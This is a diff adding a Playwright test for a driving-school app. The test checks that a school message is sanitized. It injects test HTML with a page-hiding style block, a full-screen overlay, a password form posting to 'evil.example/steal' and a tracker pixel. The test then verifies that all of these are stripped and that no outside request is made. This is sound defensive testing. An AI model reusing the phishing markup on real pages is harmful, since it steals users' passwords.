@@ -124,6 +124,38 @@ test('while the booked lessons load the home card waits, then fills in', async (
   await expect(home(page).getByText('Awaiting data...')).toHaveCount(0);
 });
 
+test('a school message renders no form, style or outside image, and a link with a port and a fragment opens whole', async ({
+  page,
+  stack,
+}) => {
+  const link = 'https://rijschool.example:8443/actie%20nu/~info+meer?a=1&b=2@x#inschrijven';
+  const message =
+    '<style>ion-app{display:none}</style><p style="position:fixed;inset:0;background:red">Nieuws van de school</p>' +
+    '<form action="https://evil.example/steal"><input name="wachtwoord" aria-label="Wachtwoord"><button>Verstuur</button></form>' +
+    '<img src="https://tracker.example/pixel.gif" alt="pixel">' +
+    `<p><a href="${link}" name="Actie">Actie</a> en <a href="tel:+31301234567" name="Bel ons">bel</a></p>`;
+  // The login answer as the school would send it, with this message.
+  await page.route('**/relay/serverSide/KivM/kivMGateway.php*', async (route) => {
+    const res = await route.fetch();
+    const json = (await res.json()) as { content?: Record<string, unknown> };
+    if (json.content) json.content['schoolAppMessage'] = message;
+    await route.fulfill({ response: res, json });
+  });
+  const outside: string[] = [];
+  page.on('request', (r) => {
+    if (!r.url().startsWith(stack.url)) outside.push(r.url());
+  });
+  await recordLaunches(page);
+  await loginAs(page, stack, 'demo');
+  const card = home(page).locator('.home-message');
+  await expect(card).toContainText('Nieuws van de school');
+  await expect(card.locator('form, input, button:not(.home-message-button), style, img, [style]')).toHaveCount(0);
+  await expect(page.locator('ion-app')).toBeVisible();
+  await home(page).getByRole('button', { name: 'Actie', exact: true }).click();
+  await expect.poll(() => launched(page)).toEqual([link]);
+  expect(outside).toEqual([]);
+});
+
 test.describe('a home card that could not load', () => {
   const cases = [
     {
